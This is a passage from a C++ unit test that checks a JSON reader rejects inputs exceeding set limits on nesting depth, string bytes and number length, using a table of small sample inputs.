    // The cases bear out the order: depth 3, string bytes 10, number characters 5.
    const vantrel::JsonReader::Limits limits{3, 10, 5};
    const struct {
        QByteArray text;
        bool fits;
    } cases[] = {
        {"[[[]]]", true},
        {"[[[[]]]]", false},
        {R"({"a":{"b":[1]}})", true},
        {R"({"a":{"b":[{}]}})", false},
        {R"("0123456789")", true},
        {R"("01234567890")", false},
        {R"("012345678é")", false}, // eleven bytes once the escape is resolved
        {"12345", true},
        {"-1234", true},
        {"123456", false},
        {"1.5e+10", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text.toStdString());
        QBuffer buffer;
        buffer.setData(c.text);
        buffer.open(QIODevice::ReadOnly);
        vantrel::JsonReader json(buffer, limits);
        if (c.fits) {
            // skipValue() enforces the limits too, so values the reader does not keep cannot get
            // past them.
            EXPECT_NO_THROW(json.skipValue(); json.finish());
        } else {
            EXPECT_THROW(json.skipValue(), vantrel::JsonError);
        }
    }
}

} // namespace
